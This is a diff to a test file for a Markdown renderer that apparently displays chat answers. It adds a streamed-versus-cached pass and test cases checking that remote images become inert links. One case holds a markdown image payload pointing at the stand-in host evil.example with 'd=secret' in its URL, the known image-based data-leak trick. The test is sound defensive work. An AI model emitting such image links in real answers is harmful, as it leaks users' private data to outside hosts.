@@ -8,11 +8,16 @@ vi.mock('../shared/shell/plugins', () => ({ opener: { openUrl: (url: string) => 
 
 import { Markdown } from './Markdown';
 
-function draw(text: string) {
-  return render(<Markdown text={text} />).container;
-}
+// A finished answer is drawn from the cache once drawn: its second drawing is the one checked.
+describe.each([
+  ['streamed', false],
+  ['finished, drawn again', true],
+])('answers as Markdown, %s', (_form, whole) => {
+  function draw(text: string) {
+    if (whole) render(<Markdown text={text} whole />).unmount();
+    return render(<Markdown text={text} whole={whole} />).container;
+  }
 
-describe('answers as Markdown', () => {
   it.each([
     ['a remote image becomes a link and is never fetched', '![leak](https://evil.example/p.png?d=secret)', 0, 'https://evil.example/p.png?d=secret'],
     ['an http image too', '![x](http://evil.example/p.png)', 0, 'http://evil.example/p.png'],
